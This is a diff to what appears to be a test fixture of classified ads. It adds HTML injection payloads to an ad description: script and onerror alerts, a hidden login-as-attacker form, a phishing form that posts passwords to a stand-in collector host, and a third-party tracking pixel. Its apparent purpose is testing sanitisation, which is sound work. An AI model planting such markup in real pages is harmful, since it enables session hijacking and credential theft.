@@ -181,7 +181,12 @@ function ownedAds(firstId: number, now: number): Ad[] {
       price: 35,
       title: "Vintage radio <script>alert('title')</script> WORKS!!!!",
       description:
-        'Valve radio, warms up in a minute.<script>alert(\'description\')</script>\n<img src="x" onerror="alert(\'picture\')">\n<a href="javascript:alert(\'link\')">More details</a>',
+        'Valve radio, warms up in a minute.<script>alert(\'description\')</script>\n<img src="x" onerror="alert(\'picture\')">\n<a href="javascript:alert(\'link\')">More details</a>' +
+        // A form that logs its viewer in as someone else, one that sends a password elsewhere, and
+        // a picture from another host that would tell it who opened the ad; the service's own stays.
+        '\n<form action="/jsonif.aspx" method="post"><input type="hidden" name="service" value="USERLOGIN"><input type="hidden" name="Username" value="crook@example.com"><input type="hidden" name="Password" value="crook1234"><button>Tap here for more photos</button></form>' +
+        '\n<form action="https://collector.example/steal" method="post">Confirm your password <input type="password" name="password"><input type="submit" value="Confirm"></form>' +
+        `\n<img src="https://tracker.example/pixel.gif?ad=radio" alt="Tracker"><img src="/images/ads/${firstId + 5}/1.jpg?preset=det-preview" alt="Radio dial">`,
       email: 'radio@example.com',
       dateCreated: at(-1),
       dateActive: at(-1),
